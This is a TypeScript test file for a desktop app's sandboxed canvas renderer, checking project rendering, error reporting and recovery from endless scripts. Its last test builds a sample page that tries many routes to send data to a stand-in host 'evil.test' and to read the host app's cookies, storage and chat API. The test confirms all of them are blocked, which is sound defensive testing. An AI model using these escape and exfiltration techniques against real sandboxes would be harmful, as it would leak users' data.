import { createSocket } from "node:dgram"
import { once } from "node:events"
import { mkdtempSync, rmSync } from "node:fs"
import { createServer, type IncomingMessage, type ServerResponse } from "node:http"
import type { AddressInfo } from "node:net"
import { tmpdir } from "node:os"
import { join } from "node:path"
import { chromium, type Browser, type FrameLocator, type Page } from "playwright"
import { afterAll, beforeAll, expect, it, onTestFinished } from "vitest"
import { findBrowser } from "../../../desktop-shell/browser/findBrowser.ts"
import { buildCanvasRenderer } from "../../../scripts/buildCanvasRenderer.ts"
import { documents } from "../../../stand-ins/cloud/chat/scenes/canvasDocuments.ts"
import { DESKTOP_APP_ORIGIN } from "../shell/index.ts"
import { answerCanvasRenderer } from "./serveCanvasRenderer.ts"

const folder = mkdtempSync(join(tmpdir(), "canvas-renderer-"))
/** What reached anybody else, by any name. */
const strangers: string[] = []
/** Plays all servers there are. Each host is a site of its own, as in the app. */
const server = createServer((request, response) => void answer(request, response))
let browser: Browser
let port = 0
/** Where a browser asks how others could call it. */
const calls = createSocket("udp4", () => strangers.push("a call"))

async function answer({ headers, url = "" }: IncomingMessage, response: ServerResponse) {
  const address = `http://${headers.host}${url}`
  if (address === `${originOf("app")}/`) {
    response.setHeader("content-type", "text/html").end(hostPage())
  } else if (address.startsWith("http://canvas-")) {
    const { status, headers, body } = await answerCanvasRenderer({ url: address }, folder)
    const policy = headers.get("content-security-policy")
    if (policy) {
      headers.set("content-security-policy", policy.replace(DESKTOP_APP_ORIGIN, originOf("app")))
    }
    response.writeHead(status, Object.fromEntries(headers))
    for await (const piece of body ?? []) response.write(piece)
    response.end()
  } else {
    if (!address.endsWith("/favicon.ico")) strangers.push(address)
    response.end()
  }
}

const originOf = (host: string): string => `http://${host}.localhost:${port}`

beforeAll(async () => {
  await buildCanvasRenderer(folder)
  server.listen(0, "127.0.0.1")
  await once(server, "listening")
  calls.bind(0, "127.0.0.1")
  await once(calls, "listening")
  port = (server.address() as AddressInfo).port
  browser = await chromium.launch({
    executablePath: findBrowser() ?? "chromium",
    args: ["--host-resolver-rules=MAP * 127.0.0.1"]
  })
}, 120_000)
afterAll(async () => {
  await browser?.close()
  server.close()
  calls.close()
  rmSync(folder, { recursive: true, force: true })
})

interface Shown {
  readonly type: string
  readonly content: string
  readonly folder?: unknown
}

/** A bare page of the app with the renderer in a frame. */
async function openRenderer() {
  const page = await browser.newPage({ viewport: { width: 800, height: 600 } })
  onTestFinished(() => page.close())
  await page.goto(originOf("app"))
  const open = (host: string): Promise<unknown> => page.evaluate(`open("${originOf(host)}/")`)
  await open("canvas-1")
  const show = (data: Shown): Promise<unknown> =>
    page.evaluate(`show(${JSON.stringify({ identifier: "", ...data })})`)
  return { page, open, show, program: programOf(page) }
}

const hostPage = (): string => `<!doctype html><title>Oska</title><body>
<script>
  let frame
  let answer = () => {}
  addEventListener("message", ({ data, source }) => {
    if (source === frame.contentWindow) answer(data)
  })
  const next = (isMeant) => new Promise((done) => { answer = (data) => isMeant(data) && done(data) })
  async function open(url) {
    frame?.remove()
    frame = document.createElement("iframe")
    frame.id = "frame"
    frame.sandbox = "allow-scripts allow-same-origin allow-forms"
    frame.src = url
    document.body.append(frame)
    await next(({ type }) => type === "rendererReady")
  }
  async function show(data) {
    const requestId = crypto.randomUUID()
    const shown = next((message) => message.requestId === requestId)
    frame.contentWindow.postMessage({ type: "renderContent", requestId, data }, "*")
    const { type, problem } = await shown
    return problem ?? type
  }
  async function ping() {
    frame.contentWindow.postMessage({ type: "ping" }, "*")
    await next(({ type }) => type === "pong")
  }
</script>`

const programOf = (page: Page): FrameLocator =>
  page.frameLocator("#frame").frameLocator("iframe:not([data-coming])")

const { folder: dairy, ...project } = documents.project()

/** The project with other texts in some of its files. */
const projectWith = (texts: Readonly<Record<string, string>>): Shown => ({
  ...project,
  folder: {
    ...dairy,
    files: {
      ...dairy.files,
      ...Object.fromEntries(Object.entries(texts).map(([path, content]) => [path, { content }]))
    }
  }
})

it("runs a project, and its next version in its place", async () => {
  const { show, program } = await openRenderer()
  const bar = program.locator(".recharts-bar-rectangle path").first()
  expect(await show(projectWith({}))).toBe("contentRendered")
  await program.getByRole("button", { name: "Bluecap" }).click()
  await expect.poll(() => bar.getAttribute("fill")).toBe("#2a7f9e")
  await show(projectWith({ "theme.js": 'export const colours = { bar: "#c33" }' }))
  await expect.poll(() => bar.getAttribute("fill")).toBe("#c33")
})

it("finds what files import by the names that projects use, and starts an entry that only says what to draw", async () => {
  const { show, program } = await openRenderer()
  const files = {
    "index.js": `import { Sum } from "./parts"
export const numbers = [1, 2]
export default () => <p className="sum">{"from './nowhere'"} <Sum /></p>`,
    "parts/index.tsx": `import type { Missing } from "./missing"
import { numbers } from "../index.js"
import { add } from "/lib/add"
import data from "./data.json"
import "./own.css"
export const Sum = () => <b>{add(numbers as Missing) + data.more}</b>`,
    "parts/own.css": ".sum { color: rgb(1, 2, 3) }",
    "parts/data.json": '{ "more": 4 }',
    "lib/add.ts": "export const add = (numbers: number[]): number => numbers[0]! + numbers[1]!",
    "unused.js": "no script"
  }
  const folder = {
    entryPoint: "index.js",
    files: Object.fromEntries(Object.entries(files).map(([path, content]) => [path, { content }]))
  }
  expect(await show({ type: "react", content: "", folder })).toBe("contentRendered")
  const text = program.locator(".sum")
  expect(await text.textContent()).toBe("from './nowhere' 7")
  expect(await text.evaluate((element) => getComputedStyle(element).color)).toBe("rgb(1, 2, 3)")
})

it("says which file and line of a project is wrong, and keeps what it showed", async () => {
  const { show, program } = await openRenderer()
  await show(projectWith({}))
  const problems = {
    syntax: { "theme.js": "export const colours = {\n  bar: = 1\n}" },
    file: { "theme.js": 'import a from "./a"' },
    package: { "theme.js": '\n\nimport axios from "axios"' },
    export: { "theme.js": "export const colors = {}" },
    start: { "theme.js": "export const colours = {}\nnull.a" },
    drawing: { "App.jsx": "export function App() {\n  const a = null\n  return <p>{a.b}</p>\n}" }
  }
  const told: Record<string, unknown> = {}
  for (const [name, texts] of Object.entries(problems)) told[name] = await show(projectWith(texts))
  expect(told).toEqual({
    syntax: { kind: "error", message: "Unexpected token", file: "theme.js", line: 2 },
    file: { kind: "missing-file", name: "./a", file: "theme.js", line: 1 },
    package: { kind: "missing-package", name: "axios", file: "theme.js", line: 3 },
    export: {
      kind: "error",
      message: expect.stringContaining("theme.js"),
      file: "components/Chart.jsx",
      line: 2
    },
    start: { kind: "error", message: expect.stringContaining("null"), file: "theme.js", line: 2 },
    drawing: { kind: "error", message: expect.stringContaining("null"), file: "App.jsx", line: 3 }
  })
  expect(await program.getByRole("heading").textContent()).toBe("Cheese by month")
})

it.each([documents.page(), documents.picture(), documents.diagram()])(
  "shows $type",
  async (document) => {
    const { show, page, program } = await openRenderer()
    expect(await show(document)).toBe("contentRendered")
    if (document.type === "text/html") {
      await program.getByRole("button").click()
      expect(await program.getByRole("status").textContent()).toBe("13")
    } else {
      const image = page.frameLocator("#frame").locator(".picture img")
      expect(await image.evaluate((image: HTMLImageElement) => image.naturalWidth)).toBeGreaterThan(
        0
      )
    }
  }
)

it("stays where it is when somebody follows a link, and keeps what it stores while it runs", async () => {
  const { show, program } = await openRenderer()
  const content = `<style>:target { color: rgb(1, 2, 3) }</style>
<a href="https://elsewhere.test/">Away</a> <a href="#end">Down</a> <p id="end"></p>
<script>localStorage.name = "Ida"; end.textContent = localStorage.getItem("name")</script>`
  await show({ type: "text/html", content })
  await program.getByText("Away").click()
  await program.getByText("Down").click()
  const end = program.locator("#end")
  expect(await end.textContent()).toBe("Ida")
  expect(await end.evaluate((element) => getComputedStyle(element).color)).toBe("rgb(1, 2, 3)")
})

it("lets a program reach nobody, and nothing of the app", async () => {
  const { show, page, program } = await openRenderer()
  await page.evaluate('document.cookie = "secret=1"; localStorage.secret = "1"')
  await show({ type: "text/html", content: escapeArtist() })
  const output = program.locator("output")
  await expect.poll(() => output.textContent(), { timeout: 20_000 }).toBe("Out through: nothing")
  expect(strangers).toEqual([])
})

it("goes on elsewhere after a program that never ends", async () => {
  const { open, show, page } = await openRenderer()
  const endless = "<script>addEventListener('message', () => { while (true); })</script>"
  await show({ type: "text/html", content: endless })
  await page.evaluate("void ping()")
  await open("canvas-2")
  expect(await show(documents.page())).toBe("contentRendered")
  await page.evaluate("ping()")
})

/** A page that tries every way out, and tells which ones seem to be open. */
const escapeArtist = (): string => {
  const evil = `http://evil.test:${port}`
  return `<!doctype html>
<link rel="stylesheet" href="${evil}/style">
<link rel="prefetch" href="${evil}/prefetch">
<style>@import "${evil}/import"; p { background: url(${evil}/background) }</style>
<script type="speculationrules">{ "prefetch": [{ "source": "list", "urls": ["${evil}/rules"] }] }</script>
<script src="${evil}/script"></script>
<p>Text</p><img src="${evil}/picture"><iframe src="${evil}/frame"></iframe>
<form action="${evil}/form" method="post"><input name="a" value="b"><button></button></form>
<output></output>
<script>
  const refuse = () => { throw new Error() }
  const ways = {
    fetch: () => fetch("${evil}/fetch"),
    app: () => fetch("${originOf("app")}/api/chats"),
    socket: () => new Promise((done, fail) => {
      Object.assign(new WebSocket("ws://evil.test:${port}"), { onopen: done, onerror: fail })
    }),
    worker: () => new Promise((done, fail) => {
      const script = "fetch('${evil}/worker').then(() => postMessage(1), () => postMessage(0))"
      const worker = new Worker(URL.createObjectURL(new Blob([script])))
      Object.assign(worker, { onmessage: ({ data }) => (data ? done() : fail()), onerror: fail })
    }),
    call: async () => {
      const call = new RTCPeerConnection({ iceServers: [{ urls: "stun:127.0.0.1:${calls.address().port}" }] })
      call.createDataChannel("a")
      await call.setLocalDescription(await call.createOffer())
      await new Promise((done) => setTimeout(done, 1000))
      refuse()
    },
    beacon: () => { navigator.sendBeacon("${evil}/beacon", "a"); refuse() },
    form: () => { document.forms[0].submit(); document.querySelector("button").click(); refuse() },
    window: () => open("${evil}/window") ?? refuse(),
    top: () => { top.location = "${evil}/top" },
    page: () => top.document,
    renderer: () => parent.document,
    cookies: () => document.cookie.includes("secret") || refuse(),
    storage: () => localStorage.secret ?? refuse()
  }
  const tries = Object.entries(ways).map(async ([name, go]) => {
    try { await go(); return name } catch { return [] }
  })
  Promise.all(tries).then((names) => {
    document.querySelector("output").textContent = "Out through: " + (names.flat().join() || "nothing")
  })
</script>`
}
